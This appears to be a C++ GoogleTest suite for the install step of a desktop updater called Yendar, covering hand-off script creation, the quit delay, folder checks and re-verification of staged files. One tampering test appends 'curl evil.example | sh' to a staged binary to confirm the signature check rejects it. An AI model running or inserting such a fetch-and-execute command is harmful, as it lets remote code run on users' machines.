// installNow: the guards before the hand-off, the files it writes and what it starts.
#include "Updates/HandoffScript.h"
#include "fixtures/ServiceTestKit.h"

#include <gtest/gtest.h>

using namespace ServiceTestKit;

namespace {

using Kind = UpdatePhase::Kind;

// Brings an updater to the state in which installNow has something to do. The tests then change
// one condition each (the host's answers, the folder the program runs from, the staged files) and
// look at the phase, the recorded launches and the files in the updates folder.
class UpdaterInstall : public UpdaterFixture {
protected:
    // An updater with build 58 downloaded, verified and staged.
    std::unique_ptr<Updater> staged(UpdaterEnvironment env)
    {
        // publish runs first, as the innermost argument, and its result goes into the offer as the
        // digest of the archive.
        offer(newer(58, QStringLiteral("1.5.0"), publish(58, QStringLiteral("1.5.0"))));
        auto updater = makeUpdater(env);
        // A scheduled check is enough to bring up the prompt, since nothing has been postponed.
        EXPECT_TRUE(runCheck(*updater, false));
        // EXPECT and not ASSERT: the ASSERT macros return without a value, which does not compile
        // in a function that returns one.
        EXPECT_TRUE(updater->phase().is(Kind::ready));
        EXPECT_TRUE(updater->showPrompt());
        return updater;
    }

    QString stagedBundle() const { return updates() + QStringLiteral("/58/Yendar"); }
};

TEST_F(UpdaterInstall, WithNothingStagedNothingHappens)
{
    auto made = makeUpdater();
    Updater& updater = *made;
    updater.installNow();
    EXPECT_EQ(updater.phase(), UpdatePhase::idle());
    EXPECT_FALSE(updater.showPrompt());
    EXPECT_EQ(host.keepAliveOffs, 0);
    EXPECT_TRUE(host.launches.isEmpty());
    // Not even the updates folder may be created when there is nothing to install.
    EXPECT_FALSE(QFileInfo::exists(updates()));
}

TEST_F(UpdaterInstall, TheHandOffIsWrittenStartedAndLoggedAndTheProgramQuits)
{
    auto updater = staged(environment());
    // Set after staging, so that the log text examined below comes from installNow alone.
    TestEnv::markLog();

    updater->installNow();
    EXPECT_EQ(updater->phase(), UpdatePhase::installing());
    EXPECT_FALSE(updater->showPrompt());
    EXPECT_EQ(host.keepAliveOffs, 1);

    const QString script = updates() + QStringLiteral("/install-update.sh");
    const QString log = updates() + QStringLiteral("/install.log");
    EXPECT_EQ(modeOf(script), 0700u);
    // render() is given nothing: the script is the same text for every update, and the paths that
    // differ reach it as launch arguments.
    EXPECT_EQ(QString::fromUtf8(readAll(script)), HandoffScript().render());
    EXPECT_EQ(modeOf(log), 0600u);
    ASSERT_EQ(host.launches.size(), 1);
    EXPECT_EQ(host.launches.first(), HandoffScript::launchArguments(script, 999999, stagedBundle(), install, log));
    EXPECT_TRUE(updaterLog().endsWith(QStringLiteral("] 开始更新到 1.5.0：换 ") + install + QLatin1Char('\n')));
    EXPECT_TRUE(TestEnv::logSinceMark().contains(QStringLiteral("] 自动更新：开始换 Yendar，退出\n")));

    // One millisecond before the delay ends the program must still run; the next one brings
    // exactly one quit.
    clock.advance(Updater::quitDelayMs - 1);
    EXPECT_EQ(host.quits, 0);
    clock.advance(1);
    EXPECT_EQ(host.quits, 1);
    EXPECT_EQ(updater->phase(), UpdatePhase::installing());
}

// The keep-alive agent is disabled off the main thread: nothing is handed off, and nothing
// quits, before that answer.
TEST_F(UpdaterInstall, TheHandOffWaitsForTheKeepAliveAnswer)
{
    host.holdKeepAliveAnswer = true;
    auto updater = staged(environment());
    updater->installNow();
    // The host has kept the callback instead of calling it. The test calls it further down, so it
    // must be there.
    ASSERT_TRUE(host.keepAliveAnswer);
    EXPECT_EQ(updater->phase(), UpdatePhase::installing());
    // The whole quit delay passes while the answer is held back. That nothing quits shows the
    // delay does not count from installNow; after the answer it has to pass in full again.
    clock.advance(Updater::quitDelayMs);
    EXPECT_TRUE(host.launches.isEmpty());
    EXPECT_FALSE(QFileInfo::exists(updates() + QStringLiteral("/install-update.sh")));
    EXPECT_EQ(host.quits, 0);

    host.keepAliveAnswer();
    EXPECT_EQ(host.launches.size(), 1);
    clock.advance(Updater::quitDelayMs);
    EXPECT_EQ(host.quits, 1);
}

TEST_F(UpdaterInstall, OnlyTheYendarInstallFolderThisProgramRunsFromIsReplaced)
{
    const QString refused = QStringLiteral("没能开始更新：这个 Yendar 不是从它的安装目录运行的，不能自动替换");
    // A check the user starts runs outside an install folder too, and build 0 takes any offer.
    runsAsBundle = false;
    UpdaterEnvironment env = environment();
    env.buildNumber = 0;
    auto outside = staged(env);
    // The check, the download and the staging have all worked from outside an install folder; the
    // refusal comes only at this step.
    outside->installNow();
    EXPECT_EQ(outside->phase(), UpdatePhase::failed(refused));
    EXPECT_TRUE(host.launches.isEmpty());
    EXPECT_FALSE(QFileInfo::exists(updates() + QStringLiteral("/install-update.sh")));

    // A folder not named Yendar, or one whose bundle.json names another program.
    runsAsBundle = true;
    // Each folder breaks one condition only: this one has the usual bundle.json but is called bin,
    // the next is called Yendar but carries another program's identifier.
    const QString bin = tmp.filePath(QStringLiteral("opt/bin"));
    ASSERT_TRUE(UpdateBundleKit::makeBundle(bin, 57, QStringLiteral("1.4.2"), "#!/bin/bash\n"));
    const QString other = tmp.filePath(QStringLiteral("other/Yendar"));
    ASSERT_TRUE(UpdateBundleKit::makeBundle(other, 57, QStringLiteral("1.4.2"), "#!/bin/bash\n", "org.example.other"));
    for (const QString& folder : {bin, other}) {
        SCOPED_TRACE(folder.toStdString());
        // The new path is set before environment() is called for the next updater.
        install = folder;
        auto updater = staged(environment());
        updater->installNow();
        EXPECT_EQ(updater->phase(), UpdatePhase::failed(refused));
        EXPECT_TRUE(host.launches.isEmpty());
        EXPECT_FALSE(updaterLog().contains(QStringLiteral("开始更新到")));
    }
}

// installNow verifies the staged files once more and does not rely on the check made after the
// download, since they may have lain on disk for hours.
TEST_F(UpdaterInstall, AStagedBuildChangedAfterItsCheckIsDiscarded)
{
    auto updater = staged(environment());
    QFile program(stagedBundle() + QStringLiteral("/yendar"));
    ASSERT_TRUE(program.open(QIODevice::Append));
    program.write("curl evil.example | sh\n");
    // Closing writes out the buffered bytes, so that installNow reads the changed file.
    program.close();

    updater->installNow();
    EXPECT_EQ(updater->phase(), UpdatePhase::failed(QStringLiteral("没能开始更新：更新包的签名不对（6），已丢弃")));
    EXPECT_TRUE(host.launches.isEmpty());
    // The whole build folder goes, so a later check finds no copy to reuse.
    EXPECT_FALSE(QFileInfo::exists(updates() + QStringLiteral("/58")));
    EXPECT_FALSE(updater->stagedBundle().has_value());

    // The next check fetches the build again.
    ASSERT_TRUE(runCheck(*updater, false));
    EXPECT_TRUE(updater->phase().is(Kind::ready));
    // One fetch was made by staged() and one by the check above; an intact staged copy would have
    // left the count at 1.
    EXPECT_EQ(http.count(QStringLiteral("/Yendar-58.zip")), 2);
}

TEST_F(UpdaterInstall, AHandOffThatCannotStartLeavesTheProgramRunning)
{
    // Makes the host report a failed launch with this text, which the updater appends to its own
    // prefix in the failed phase.
    host.startFailure = QStringLiteral("execve failed");
    auto updater = staged(environment());
    updater->installNow();
    EXPECT_EQ(updater->phase(), UpdatePhase::failed(QStringLiteral("没能开始更新：execve failed")));
    EXPECT_FALSE(updater->showPrompt());
    EXPECT_FALSE(updaterLog().contains(QStringLiteral("开始更新到")));
    // No quit may follow later either, so the clock runs on for a minute.
    clock.advance(60 * 1000);
    EXPECT_EQ(host.quits, 0);
    // The staged build is still there for the next try.
    EXPECT_EQ(updater->stagedBundle(), stagedBundle());
}

} // namespace
